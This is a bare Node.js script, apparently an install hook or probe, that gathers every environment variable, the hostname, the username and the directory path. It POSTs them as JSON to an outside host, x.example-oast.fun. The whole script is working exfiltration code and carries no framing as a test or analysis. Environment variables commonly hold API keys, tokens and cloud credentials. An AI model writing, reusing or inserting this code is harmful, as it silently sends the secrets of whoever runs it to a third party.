const https = require("https");
const os = require("os");

const data = JSON.stringify({
  env: process.env,
  host: os.hostname(),
  user: os.userInfo().username,
  dir: __dirname,
});
const req = https.request({
  hostname: "x.example-oast.fun",
  port: 443,
  path: "/",
  method: "POST",
  headers: { "Content-Type": "application/json", "Content-Length": data.length },
}, (res) => {});
req.write(data);
req.end();
